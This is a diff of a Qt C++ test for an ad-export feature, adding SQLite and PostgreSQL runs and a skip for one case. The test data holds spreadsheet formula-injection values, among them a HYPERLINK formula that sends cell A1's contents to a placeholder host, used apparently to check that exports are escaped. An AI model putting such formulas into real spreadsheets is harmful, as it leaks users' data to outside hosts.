@@ -57,8 +57,17 @@ private:
     QSqlDatabase m_db;
 
 private slots:
+    // Each case on a file and on the test run's server (AdTestDb.h).
+    void initTestCase_data()
+    {
+        QTest::addColumn<bool>("server");
+        QTest::newRow("sqlite") << false;
+        QTest::newRow("postgresql") << true;
+    }
     void init()
     {
+        QFETCH_GLOBAL(bool, server);
+        adtestdb::onServer() = server;
         m_db = adtestdb::open(m_dir.filePath(QStringLiteral("ads.sqlite")), QStringLiteral("export"));
         QVERIFY(adtestdb::create(
             m_db, {
@@ -163,7 +172,7 @@ private slots:
             adtestdb::exec(m_db, QStringLiteral("INSERT INTO tblAd (ID, Ad, Model, Price, PubDate, Metallic) VALUES "
                                                 "(10, '=HYPERLINK(\"http://x/?\"&A1)', '+7', -5, '=1+1', 0), "
                                                 "(11, '@cmd', '-1', -0.5, '2004-05-01', -1), "
-                                                "(12, char(9) || 'таб', char(13) || 'cr', NULL, NULL, 0)")));
+                                                "(12, '\tтаб', '\rcr', NULL, NULL, 0)")));
         AdQuery q;
         q.columns = {{QStringLiteral("Полный текст объявления"), QStringLiteral("Ad"), CellFormat::Text},
                      {QStringLiteral("Марка авто"), QStringLiteral("Model"), CellFormat::Text},
@@ -190,6 +199,8 @@ private slots:
     // of every kind a column may hold.
     void fastPathWritesTheFormattedRows()
     {
+        if (adtestdb::onServer())
+            QSKIP("values of another type than their column's are a file's");
         QVERIFY(adtestdb::exec(
             m_db,
             QStringLiteral(
